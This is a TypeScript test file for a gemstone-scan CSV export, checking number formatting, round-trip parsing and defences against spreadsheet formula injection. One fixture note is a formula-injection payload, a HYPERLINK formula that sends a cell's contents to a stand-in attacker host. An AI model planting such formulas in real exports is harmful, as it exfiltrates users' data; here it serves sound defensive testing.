import { execFileSync } from 'node:child_process';
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import {
  CSV_HEADER,
  csvFileName,
  plainNumberText,
  scansCsv,
  scansCsvInSlices,
} from '../../src/core/scan_csv.ts';
import { DateTime } from '../../src/storage/date_time.ts';
import type { ScanModel } from '../../src/storage/scan_model.ts';
import { scan } from '../support/scans.ts';

describe('plainNumberText', () => {
  it.each([
    [1.5, '1.5'],
    [0.1 + 0.2, '0.30000000000000004'],
    [1234567.891, '1234567.891'],
    [1e21, '1000000000000000000000'],
    [1.2345e25, '12345000000000000000000000'],
    [1.5e-7, '0.00000015'],
    [-2.5e-10, '-0.00000000025'],
    [5e-324, `0.${'0'.repeat(323)}5`],
    [-0, '-0'],
    [0, '0'],
    [-42, '-42'],
  ])('writes %d as %s, which reads back as the same double', (value, text) => {
    expect(plainNumberText(value)).toBe(text);
    expect(Object.is(Number(text), value)).toBe(true);
  });

  it('never writes an exponent, for doubles all over the range', () => {
    for (let exponent = -320; exponent <= 308; exponent += 7) {
      const value = -Math.PI * 10 ** exponent;
      const text = plainNumberText(value);
      expect(text).toMatch(/^-?\d+(\.\d+)?$/);
      expect(Number(text)).toBe(value);
    }
  });
});

// Every field set, none to a round value, so that each column shows whether it was written exactly.
const FIRST = scan({
  id: 1,
  gemstoneType: 'Diamond (Round) x2, Sapphire',
  carat: 0.1 + 0.2,
  gemstoneValue: 2500.125,
  metalType: '18K Gold',
  metalWeight: 4.25,
  metalUnit: 'grams',
  metalValue: 180.5,
  totalValue: 2680.625,
  imagePath: '/captures/capture_1772737629120_1_ab12cd34.jpg',
  date: DateTime.local(2026, 3, 5, 14, 7, 9, 120, 450),
  notes: '',
});

// Notes that break a hand-written CSV writer or a spreadsheet that trusts its cells.
const NASTY_NOTES: [string, string][] = [
  ['quotes', 'the "good" ring, said "Nan"'],
  ['commas', 'ring, chain, clasp,'],
  ['CRLF, LF and a lone CR', 'line one\r\nline two\nline three\rline four'],
  ['emoji', '💍 from Nan 👵🏽 — ✓'],
  ['a lone surrogate', 'broken \ud83d pair'],
  ['a formula', '=HYPERLINK("http://evil.example/?"&A1,"Click")'],
  ['a formula with a line break after it', '=1+1\nlooks harmless'],
  ['a plus, minus and at sign', '+1 -2 @SUM(A1)'],
  ['a leading minus that is no number', '-2+3'],
  ['a leading tab', '\tindented'],
  ['a leading CR', '\rreturn'],
  ['a leading apostrophe', "'quoted"],
  ['blanks at both ends', '  padded  '],
  ['a byte-order mark inside', 'mark \ufeff here'],
  ['100 KB', 'x'.repeat(50_000) + ',"\n'.repeat(10_000) + 'y'.repeat(20_000)],
];

const scans = [
  FIRST,
  ...NASTY_NOTES.map(([, notes], i) => scan({ ...FIRST, id: i + 2, notes })),
  // Numbers that a careless writer turns into text, an exponent or a formula.
  scan({
    ...FIRST,
    id: 99,
    gemstoneType: '',
    carat: -0,
    gemstoneValue: -12.5,
    metalWeight: 1e21,
    metalValue: 1.5e-7,
    totalValue: -0.001,
    imagePath: '',
    date: DateTime.local(2026, 12, 31, 23, 59, 59),
  }),
];

/** What UTF-8 can carry of a text: a lone surrogate has no form there and becomes U+FFFD. */
const wellFormed = (text: string) => text.replace(/\p{Cs}/gu, '\ufffd');

/** Reads a cell back the way the export wrote it: a text cell lost the one apostrophe the export added. */
function undo(cell: string): string {
  return cell.startsWith("'") ? cell.slice(1) : cell;
}

function expectRowsToBe(rows: string[][], expected: readonly ScanModel[]): void {
  expect(rows[0]).toEqual([...CSV_HEADER]);
  expect(rows).toHaveLength(expected.length + 1);
  for (const [i, s] of expected.entries()) {
    const row = rows[i + 1] as string[];
    const number = (at: number) => Number(row[at]);
    expect(Number(row[0])).toBe(s.id);
    // UTF-8 has no form for a lone surrogate: it is written as U+FFFD, as SQLite itself stores it.
    expect(undo(row[1] as string)).toBe(wellFormed(s.gemstoneType));
    expect(undo(row[11] as string)).toBe(wellFormed(s.notes));
    expect(row.slice(4, 5).concat(row[6] as string, row[9] as string)).toEqual([
      s.metalType,
      s.metalUnit,
      s.imagePath,
    ]);
    expect(row[10]).toBe(s.date.toIsoString());
    for (const [at, value] of [
      [2, s.carat],
      [3, s.gemstoneValue],
      [5, s.metalWeight],
      [7, s.metalValue],
      [8, s.totalValue],
    ] as const) {
      expect(Object.is(number(at), value), `${CSV_HEADER[at]} ${row[at]}`).toBe(true);
    }
  }
}

/** Python's csv module, a reader that shares nothing with the writer, as JSON with every character escaped. */
function readWithPython(file: Uint8Array): string[][] {
  const dir = mkdtempSync(join(tmpdir(), 'orvanta-csv-'));
  try {
    const path = join(dir, 'scans.csv');
    writeFileSync(path, file);
    const script = [
      'import csv, json, sys',
      "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:",
      '    print(json.dumps(list(csv.reader(f, strict=True))))',
    ].join('\n');
    return JSON.parse(
      execFileSync('python3', ['-c', script, path], { encoding: 'utf8', maxBuffer: 64 << 20 }),
    );
  } finally {
    rmSync(dir, { recursive: true, force: true });
  }
}

/** Papa Parse's own parser, on the file's bytes decoded as a browser decodes UTF-8 (the mark dropped). */
function readWithPapa(file: Uint8Array): string[][] {
  return Papa.parse<string[]>(new TextDecoder().decode(file), { newline: '\r\n' }).data;
}

describe('scansCsvInSlices', () => {
  it.each([
    { name: 'no scans', list: [] as ScanModel[], slices: 0 },
    { name: 'fewer scans than a slice', list: scans.slice(0, 1), slices: 1 },
    { name: 'scans filling slices exactly', list: scans.slice(0, 4), slices: 2 },
    { name: 'scans ending in a part slice', list: scans, slices: Math.ceil(scans.length / 2) },
  ])('writes the same file as in one go, pausing before each slice ($name)', async ({ list, slices }) => {
    let pauses = 0;
    const pieces = await scansCsvInSlices(list, async () => void (pauses += 1), 2);
    expect(pieces.join('')).toBe(scansCsv(list));
    // The header, then each slice of rows in a piece of its own, each followed by a pause.
    expect([pieces.length, pauses]).toEqual([slices + 1, slices + 1]);
  });

  it('makes each piece into a part of the file as it is written, before the pause after it', async () => {
    const made: string[] = [];
    const parts = await scansCsvInSlices(
      scans,
      async () => void made.push('pause'),
      2,
      (piece) => {
        made.push('part');
        return new Blob([piece]);
      },
    );
    expect(made).toEqual(parts.flatMap(() => ['part', 'pause']));
    // Byte for byte, the byte-order mark included.
    expect(new Uint8Array(await new Blob(parts).arrayBuffer())).toEqual(
      new TextEncoder().encode(scansCsv(scans)),
    );
  });
});

describe('scansCsv', () => {
  const csv = scansCsv(scans);
  // The file as it is downloaded: the text in UTF-8.
  const file = new TextEncoder().encode(csv);

  it('starts with a byte-order mark and ends every record with CRLF', () => {
    expect(csv.startsWith('\uFEFFid,gemstoneType,carat,')).toBe(true);
    expect(csv.endsWith('\r\n')).toBe(true);
    expect(csv.split('\r\n')[1]).toBe(
      '1,"Diamond (Round) x2, Sapphire",0.30000000000000004,2500.125,18K Gold,4.25,grams,180.5,2680.625,' +
        '/captures/capture_1772737629120_1_ab12cd34.jpg,2026-03-05T14:07:09.120450,,$2500.13,$180.50,$2680.63',
    );
  });

  it.each([
    ["Python's csv module", readWithPython],
    ["Papa Parse's parser", readWithPapa],
  ])('reads back through %s as every field of every scan, exactly', (_reader, read) => {
    const rows = read(file).filter((row) => row.length > 1);
    expectRowsToBe(rows, scans);
  });

  it('hands a spreadsheet no cell that starts a formula, and leaves numbers as numbers', () => {
    const cells = readWithPython(file).flat();
    const formulaStart = cells.filter((cell) => /^[=+\-@\t\r]/.test(cell) && !/^-?\d+(\.\d+)?$/.test(cell));
    expect(formulaStart).toEqual([]);
    const last = readWithPython(file).at(-1) as string[];
    expect(last.slice(2, 9)).toEqual([
      '-0',
      '-12.5',
      '18K Gold',
      '1000000000000000000000',
      'grams',
      '0.00000015',
      '-0.001',
    ]);
    expect(last.slice(12)).toEqual(['$-12.50', '$0.00', '$0.00']);
  });

  it('names the file after the local day', () => {
    expect(csvFileName(DateTime.local(2026, 3, 5, 23, 59))).toBe('orvanta-scans-2026-03-05.csv');
  });
});
